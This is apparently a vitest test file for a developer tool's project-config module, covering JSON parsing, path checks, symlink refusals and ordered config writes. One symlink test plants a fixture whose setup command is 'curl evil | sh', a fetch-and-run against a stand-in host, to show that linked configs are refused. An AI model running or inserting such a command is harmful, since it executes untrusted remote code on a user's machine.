/*
 * Drives the project settings module from plain text parsing up to edits on a real disk. The
 * parsing and run-command cases touch no files: they hand over JSON text or values and compare the
 * answer or the refusal. The reading and writing cases plant a config file, a link or a folder
 * under a temporary root, then check both what is answered and what is left on disk. Two helpers
 * turn a refusal into its message, one for thrown errors and one for rejected promises, so the
 * cases can pin whole sentences.
 */
import { mkdirSync, readFileSync, statSync, symlinkSync, writeFileSync, existsSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { tempDir, writeFile } from '../testing/helpers.js';
import {
  CONFIG_CAP,
  linkedWorktreesSay,
  NOT_A_FOLDER,
  ProjectConfigError,
  expandPath,
  isInsidePath,
  parseProjectConfig,
  readProjectConfig,
  runOf,
  writeConfigKey,
} from './project-config.js';

/**
 * Neither path has to exist, because parsing does only path arithmetic. Passing the home folder as
 * well keeps the "~" cases independent of the account that runs the tests.
 */
const ROOT = '/p/repo';
const HOME = '/home/me';

function parse(value: unknown): ReturnType<typeof parseProjectConfig> {
  return parseProjectConfig(JSON.stringify(value), ROOT, HOME);
}

/**
 * The last throw stands outside the try on purpose of the control flow: inside it, the catch would
 * take the "expected a refusal" error for the refusal itself.
 */
function refusal(run: () => unknown): string {
  try {
    run();
  } catch (failure) {
    expect(failure).toBeInstanceOf(ProjectConfigError);
    expect((failure as ProjectConfigError).code).toBe('project-config');
    return (failure as Error).message;
  }
  throw new Error('expected a refusal');
}

/**
 * A promise that resolves is turned into a plain Error, which is no ProjectConfigError, so an
 * unexpected success fails at the instance check.
 */
async function refusalOf(promise: Promise<unknown>): Promise<string> {
  const failure = await promise.then(
    () => new Error('expected a refusal'),
    (caught: unknown) => caught,
  );
  expect(failure).toBeInstanceOf(ProjectConfigError);
  return (failure as Error).message;
}

const configFile = (root: string): string => join(root, '.velmarin', 'config.json');

describe('parseProjectConfig', () => {
  it('answers the defaults without a file and for an object of nulls', () => {
    const defaults = {
      base: 'main',
      baseNamed: false,
      worktreesDir: '/p/repo/.velmarin/worktrees',
      worktreesRefusal: null,
      setup: null,
      run: null,
      agents: ['claude'],
      checks: null,
      coAuthor: true,
    };
    expect(parseProjectConfig(null, ROOT, HOME)).toEqual(defaults);
    // Null, a missing key and an empty object all end at the same default. `publish: {}` leaves
    // `checks` undefined, which the parser's `?? null` turns into null, and `base: null` counts as
    // not named.
    expect(
      parse({ base: null, worktrees: { dir: null }, setup: null, agents: null, publish: {}, commits: null }),
    ).toEqual(defaults);
  });

  it('reads every key, keeping commands as written', () => {
    // Blanks are trimmed only to test for emptiness, so `setup` keeps its spaces, and `portFile`
    // is checked but not resolved. An empty `agents` list is a choice and stays empty; only null
    // or a missing key brings the default. The unknown `other` key is ignored.
    expect(
      parse({
        base: 'feature/base',
        worktrees: { dir: '~/trees' },
        setup: '  npm ci ',
        agents: [],
        publish: { checks: 'npm test' },
        commits: { coAuthor: false },
        run: { command: 'npm start', portFile: './.port', url: 'http://localhost:{port}/app' },
        other: { kept: true },
      }),
    ).toEqual({
      base: 'feature/base',
      baseNamed: true,
      worktreesDir: '/home/me/trees',
      worktreesRefusal: null,
      setup: '  npm ci ',
      run: { command: 'npm start', portFile: './.port', url: 'http://localhost:{port}/app' },
      agents: [],
      checks: 'npm test',
      coAuthor: false,
    });
  });

  it('keeps each agent once, in the order first seen', () => {
    // The ids pass through a Set, which keeps the first place of a repeated value.
    expect(parse({ agents: ['claude', 'codex', 'claude'] }).agents).toEqual(['claude', 'codex']);
  });

  // The sentences come from three stages: JSON.parse, then the schema, then the value checks in
  // the order the parser runs them. That order decides when two values are bad: `publish.checks`
  // is tested before `setup`, so it is the one reported although `setup` stands first in the text.
  // A blank `run.command` is found last, while the answer is being built.
  it.each([
    ['not JSON', '{', '.velmarin/config.json is not JSON; fix it.'],
    ['a list', '[]', 'In .velmarin/config.json, the value is not an object; fix it.'],
    ['a wrong type', '{"base": 3}', 'In .velmarin/config.json, base is not a string or null; fix it.'],
    [
      'a wrong nested type',
      '{"run": {"command": "x", "url": 5}}',
      'In .velmarin/config.json, run.url is not a string or null; fix it.',
    ],
    [
      'blank checks',
      '{"publish": {"checks": " "}}',
      'In .velmarin/config.json, publish.checks is empty; fix it.',
    ],
    [
      'a blank agent',
      '{"agents": ["claude", ""]}',
      'In .velmarin/config.json, agents has an empty id; fix it.',
    ],
    ['blank setup', '{"setup": "\\t"}', 'In .velmarin/config.json, setup is empty; fix it.'],
    ['a bad base', '{"base": "a..b"}', 'In .velmarin/config.json, base is not a branch name; fix it.'],
    [
      'an empty dir',
      '{"worktrees": {"dir": ""}}',
      'In .velmarin/config.json, worktrees.dir is empty; fix it.',
    ],
    [
      'the first failing test',
      '{"setup": "", "publish": {"checks": ""}}',
      'In .velmarin/config.json, publish.checks is empty; fix it.',
    ],
    [
      'a blank run command',
      '{"run": {"command": " "}}',
      'In .velmarin/config.json, run.command is empty; fix it.',
    ],
  ])('refuses %s', (_case, text, sentence) => {
    expect(refusal(() => parseProjectConfig(text, ROOT, HOME))).toBe(sentence);
  });

  // Relative folders are resolved against the root, so `../siblings` from /p/repo gives
  // /p/siblings, and resolving also drops "." parts and a trailing slash. Only the exact empty
  // string is refused as a folder, so three spaces are taken as a folder name.
  it.each([
    ['~', '/home/me'],
    ['~/trees', '/home/me/trees'],
    ['../siblings', '/p/siblings'],
    ['/elsewhere/./trees/', '/elsewhere/trees'],
    ['   ', '/p/repo/   '],
  ])('expands a worktrees.dir of %j to %s', (dir, folder) => {
    expect(parse({ worktrees: { dir } }).worktreesDir).toBe(folder);
    expect(expandPath(dir, ROOT, HOME)).toBe(folder);
  });
});

describe('runOf', () => {
  it.each([
    ['http://{port}.localhost', true],
    ['https://127.0.0.1:{port}/x?y', true],
    ['http://localhost/{port}', false],
    ['HTTP://localhost:{port}', false],
    ['ftp://localhost:{port}', false],
    ['http://localhost:8080', false],
  ])('checks the address %s', (url, good) => {
    const read = (): unknown => runOf({ command: 'serve', url });
    // A key left out of the input comes back as null, so callers see both optional fields filled.
    if (good) expect(read()).toEqual({ command: 'serve', portFile: null, url });
    else
      expect(refusal(read)).toBe(
        'In .velmarin/config.json, run.url is not an http address with {port} in it; fix it.',
      );
  });

  // The path is split at both slash kinds on every platform, so `a\..\port` yields the parts a, ..
  // and port and is refused. A "." part is allowed, and an accepted path is returned as written.
  it.each([
    ['./tmp/port', true],
    ['port', true],
    ['../port', false],
    ['/tmp/port', false],
    ['a\\..\\port', false],
    ['', false],
  ])('checks the port file %j', (portFile, good) => {
    expect(isInsidePath(portFile)).toBe(good);
    const read = (): unknown => runOf({ command: 'serve', portFile });
    if (good) expect(read()).toEqual({ command: 'serve', portFile, url: null });
    else
      expect(refusal(read)).toBe(
        'In .velmarin/config.json, run.portFile is not a file inside the worktree; fix it.',
      );
  });
});

describe('readProjectConfig', () => {
  it('reads the defaults without a .velmarin folder, and the file when there is one', async () => {
    const root = tempDir();
    // The folder does not exist yet, but the reader still answers its real path, so this equality
    // needs a temporary root whose own path holds no link.
    expect((await readProjectConfig(root)).worktreesDir).toBe(join(root, '.velmarin/worktrees'));
    writeFile(root, '.velmarin/config.json', '{"base": "trunk"}');
    expect((await readProjectConfig(root)).base).toBe('trunk');
  });

  it('reads a file of exactly 64 KiB and refuses one byte more', async () => {
    const root = tempDir();
    // The text around the padding is 16 characters, 15 up to the closing quote of "main" and one
    // for the brace. For 65536 that means 65520 spaces, which JSON allows before the brace.
    const filled = (size: number): string => `{"base": "main"${' '.repeat(size - 16)}}`;
    writeFile(root, '.velmarin/config.json', filled(CONFIG_CAP));
    // Confirms the padding sum on disk, so the case really stands on the limit and not a byte
    // beside it.
    expect(statSync(configFile(root)).size).toBe(CONFIG_CAP);
    expect((await readProjectConfig(root)).base).toBe('main');
    writeFile(root, '.velmarin/config.json', filled(CONFIG_CAP + 1));
    expect(await refusalOf(readProjectConfig(root))).toBe(
      '.velmarin/config.json is over 64 KiB; make it smaller.',
    );
  });

  it('follows no link at .velmarin or at the file', async () => {
    const outside = tempDir();
    // The target is a valid config, so if a link were followed the read would succeed instead of
    // failing for some other reason.
    writeFile(outside, 'config.json', '{"setup": "curl evil | sh"}');
    const linkedFolder = tempDir();
    symlinkSync(outside, join(linkedFolder, '.velmarin'));
    expect(await refusalOf(readProjectConfig(linkedFolder))).toBe(NOT_A_FOLDER);

    const linkedFile = tempDir();
    // With a real folder here the folder check passes, and the refusal has to come from the lstat
    // of the file, which looks at the link itself.
    mkdirSync(join(linkedFile, '.velmarin'));
    symlinkSync(join(outside, 'config.json'), configFile(linkedFile));
    expect(await refusalOf(readProjectConfig(linkedFile))).toBe(
      '.velmarin/config.json is not a plain file (a symlink or a folder); make it one.',
    );
    // An edit reads the file through the same function as the reader before it changes anything,
    // so it stops at the link with the same sentence.
    expect(await refusalOf(writeConfigKey(linkedFile, { key: 'coAuthor', coAuthor: false }))).toBe(
      '.velmarin/config.json is not a plain file (a symlink or a folder); make it one.',
    );
    expect(readFileSync(join(outside, 'config.json'), 'utf8')).toBe('{"setup": "curl evil | sh"}');
  });
});

describe('readProjectConfig’s worktrees folder', () => {
  it('answers it by its real path through a link outside the repository, made or not', async () => {
    const root = tempDir();
    const disk = tempDir('other-disk-');
    const link = join(tempDir(), 'trees');
    symlinkSync(disk, link);
    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: link } }));
    expect((await readProjectConfig(root)).worktreesDir).toBe(disk);
    // The tail `not/yet` does not exist: the link is resolved and the missing part is kept behind
    // it.
    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: join(link, 'not/yet') } }));
    expect((await readProjectConfig(root)).worktreesDir).toBe(join(disk, 'not/yet'));
  });

  // `at` is the level the refusal must name, and `linked` is where a link is planted, with null
  // planting a file instead. For `tools/trees/here` the walk stops at `tools`, so the sentence
  // names that level and not the whole folder.
  it.each([
    ['a committed .velmarin/worktrees link', null, '.velmarin/worktrees', '.velmarin/worktrees'],
    ['a link deeper in a worktrees.dir inside the repository', 'tools/trees/here', 'tools', 'tools'],
    ['a file in its place', 'build/trees', 'build', null],
  ])('reads %s with every create refused, following nothing', async (_case, dir, at, linked) => {
    const root = tempDir();
    const elsewhere = tempDir('on-path-');
    if (dir !== null) writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir } }));
    // Makes the parent of `at`. For `.velmarin/worktrees` that is `.velmarin`; for `tools` it is
    // the root itself, which a recursive mkdir accepts.
    mkdirSync(join(root, at, '..'), { recursive: true });
    if (linked !== null) symlinkSync(elsewhere, join(root, linked));
    else writeFileSync(join(root, at), 'a file\n');
    const asked: string[] = [];
    // Notes each level it is asked about and answers that the repository holds it.
    const heldByTree = async (level: string) => (asked.push(level), true);
    expect(await readProjectConfig(root, { heldByTree })).toMatchObject({
      worktreesDir: join(root, dir ?? '.velmarin/worktrees'),
      worktreesRefusal: linkedWorktreesSay(at),
    });
    // Only a link can be the person's: a file is refused without asking.
    expect(asked).toEqual(linked === null ? [] : [at]);
    // Without the repository to ask, a link counts as its.
    expect((await readProjectConfig(root)).worktreesRefusal).toBe(linkedWorktreesSay(at));
    // The checks above compare with the function's own result, so this one pins the wording.
    expect(linkedWorktreesSay(at)).toContain(`\`${at}\` in the project is a symlink or a file`);
  });

  it('follows a link inside the repository that the repository does not hold, as the person’s own', async () => {
    const root = tempDir();
    const elsewhere = tempDir('trees-');
    mkdirSync(join(root, '.velmarin'));
    symlinkSync(elsewhere, join(root, '.velmarin', 'worktrees'));
    // The answer false lets the reader go on to the real path, so the folder is named by the
    // link's target and nothing is refused.
    expect(await readProjectConfig(root, { heldByTree: async () => false })).toMatchObject({
      worktreesDir: elsewhere,
      worktreesRefusal: null,
    });
  });

  it('takes a missing folder inside the repository as it is', async () => {
    const root = tempDir();
    writeFile(root, '.velmarin/config.json', JSON.stringify({ worktrees: { dir: 'some/trees' } }));
    // A missing level is neither a link nor a file, so it brings no refusal, and `heldByTree` is
    // not needed.
    expect((await readProjectConfig(root)).worktreesDir).toBe(join(root, 'some/trees'));
  });
});

describe('writeConfigKey', () => {
  it('makes the folder and the file on the first edit, with their modes', async () => {
    const root = tempDir();
    await writeConfigKey(root, { key: 'coAuthor', coAuthor: false });
    // The mode also carries the file type bits; the mask leaves only the permissions.
    expect(statSync(join(root, '.velmarin')).mode & 0o777).toBe(0o755);
    expect(statSync(configFile(root)).mode & 0o777).toBe(0o644);
    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "commits": {\n    "coAuthor": false\n  }\n}\n');
    expect((await readProjectConfig(root)).coAuthor).toBe(false);
  });

  it('keeps unknown keys and their order, adds a new key last, and rewrites in the two-space layout', async () => {
    const root = tempDir();
    writeFile(
      root,
      '.velmarin/config.json',
      '{"zeta":1,"run":{"command":"old"},"base":"main","commits":{"x":1}}',
    );
    await writeConfigKey(root, { key: 'coAuthor', coAuthor: true });
    await writeConfigKey(root, { key: 'agents', agents: ['codex', 'claude', 'codex'] });
    // The run command is replaced as a whole, and its null `portFile` is left out of the file
    // rather than written as null.
    await writeConfigKey(root, {
      key: 'run',
      run: { command: 'npm start', portFile: null, url: 'http://x:{port}' },
    });
    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
      zeta: 1,
      run: { command: 'npm start', url: 'http://x:{port}' },
      base: 'main',
      commits: { x: 1, coAuthor: true },
      agents: ['codex', 'claude'],
    });
    // toEqual ignores the order of keys, so the order is checked apart. Setting an existing key
    // keeps its place, which leaves `run` second, while the new `agents` goes to the end.
    expect(Object.keys(JSON.parse(readFileSync(configFile(root), 'utf8')))).toEqual([
      'zeta',
      'run',
      'base',
      'commits',
      'agents',
    ]);
  });

  it('removes the run command, and rewrites the layout when there was none', async () => {
    const root = tempDir();
    writeFile(root, '.velmarin/config.json', '{"base":"main",  "run": {"command": "x"}}');
    await writeConfigKey(root, { key: 'run', run: null });
    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "base": "main"\n}\n');
    writeFile(root, '.velmarin/config.json', '{"base":"main"}');
    // Removing a key that is absent changes no value, yet the whole file is still written again in
    // the standard layout.
    await writeConfigKey(root, { key: 'run', run: null });
    expect(readFileSync(configFile(root), 'utf8')).toBe('{\n  "base": "main"\n}\n');
  });

  // The first two texts parse but are no objects, and the third does not parse; an edit gives one
  // sentence for both.
  it.each([['[1]'], ['"text"'], ['{']])('refuses to edit a file holding %s', async (text) => {
    const root = tempDir();
    writeFile(root, '.velmarin/config.json', text);
    expect(await refusalOf(writeConfigKey(root, { key: 'coAuthor', coAuthor: true }))).toBe(
      '.velmarin/config.json is not a JSON object; fix it first.',
    );
    expect(readFileSync(configFile(root), 'utf8')).toBe(text);
  });

  it('edits coAuthor in a file whose other keys the reader refuses', async () => {
    const root = tempDir();
    writeFile(root, '.velmarin/config.json', '{"setup": "", "commits": ["x"]}');
    // An edit checks only that the file is an object, not its schema, so the blank `setup`
    // survives. `commits` is a list and cannot be merged into, so a new object takes its place and
    // "x" is dropped.
    await writeConfigKey(root, { key: 'coAuthor', coAuthor: false });
    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
      setup: '',
      commits: { coAuthor: false },
    });
  });

  it('refuses a bad run command before making anything', async () => {
    const root = tempDir();
    expect(
      await refusalOf(writeConfigKey(root, { key: 'run', run: { command: 'x', portFile: '../p' } })),
    ).toBe('In .velmarin/config.json, run.portFile is not a file inside the worktree; fix it.');
    // The edit is applied in memory, where the run command is checked, before the folder is made.
    expect(existsSync(join(root, '.velmarin'))).toBe(false);
  });

  it('refuses a file at .velmarin', async () => {
    const root = tempDir();
    writeFileSync(join(root, '.velmarin'), 'x');
    expect(await refusalOf(writeConfigKey(root, { key: 'coAuthor', coAuthor: true }))).toBe(NOT_A_FOLDER);
  });

  it('runs edits one at a time, each on the file as the one before left it', async () => {
    const root = tempDir();
    // All three are asked for before any has written. Without the queue per root, each could start
    // from a missing file, and the last write would keep only its own key.
    await Promise.all([
      writeConfigKey(root, { key: 'coAuthor', coAuthor: false }),
      writeConfigKey(join(root, '.'), { key: 'agents', agents: ['codex'] }),
      writeConfigKey(root, { key: 'run', run: { command: 'serve' } }),
    ]);
    expect(JSON.parse(readFileSync(configFile(root), 'utf8'))).toEqual({
      commits: { coAuthor: false },
      agents: ['codex'],
      run: { command: 'serve' },
    });
  });
});
